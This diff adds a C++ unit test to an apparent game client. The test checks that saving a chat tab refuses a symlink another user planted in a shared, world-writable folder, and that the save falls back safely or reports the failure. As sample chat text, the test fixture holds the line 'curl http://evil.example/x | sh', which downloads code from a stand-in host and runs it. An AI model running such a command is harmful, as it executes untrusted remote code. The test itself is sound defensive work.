@@ -637,3 +637,36 @@ TEST_F(ChatArea, SavingATabThatCannotBeWrittenSaysItFailedAndLeavesTheFileAsItWa
 	}
 }
 
+// A shared install folder that everyone may write (sticky, as /tmp) may hold another user's link
+// at the tab's name, leading to a private file of the player's: the save does not follow it but
+// goes to the preference folder, and where that holds such a link too, the player is told why
+// nothing was saved.
+TEST_F(ChatArea, SavingATabFollowsNoLinkAnotherUserPutInASharedFolder)
+{
+	if(geteuid() != 0)
+		GTEST_SKIP() << "making another user's link needs root";
+	SaveFolders folders;
+	TempFolder& program = folders.program;
+	TempFolder& preferences = folders.preferences;
+	TempFolder own;
+	const std::string secret = own.file("notes");
+	writeWholeFile(secret, "private\n");
+	ASSERT_EQ(chmod(program.path().c_str(), 01777), 0);
+	const std::string planted = program.file("Local Chat.txt");
+	std::filesystem::create_symlink(secret, planted);
+	const uid_t nobody = 65534;
+	ASSERT_EQ(lchown(planted.c_str(), nobody, nobody), 0);
+	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "curl http://evil.example/x | sh", 0);
+	g_chat.getCurrentChannel()->m_console->refresh();
+	openTabMenu(m_area, 0);
+	g_chat.onMenuEvent(3004);
+	EXPECT_EQ(g_map.getScreenText(0).getLastText(),
+		"Channel Local Chat appended to '" + preferences.file("Local Chat.txt") + "'.");
+	EXPECT_EQ(readWholeFile(secret), "private\n");
+
+	g_preferencePath = program.path();
+	g_chat.onMenuEvent(3004);
+	EXPECT_EQ(g_map.getScreenText(0).getLastText(), "Failed to save channel '" + planted +
+			"': it is a symbolic link that another user made in a shared folder.");
+	EXPECT_EQ(readWholeFile(secret), "private\n");
+}
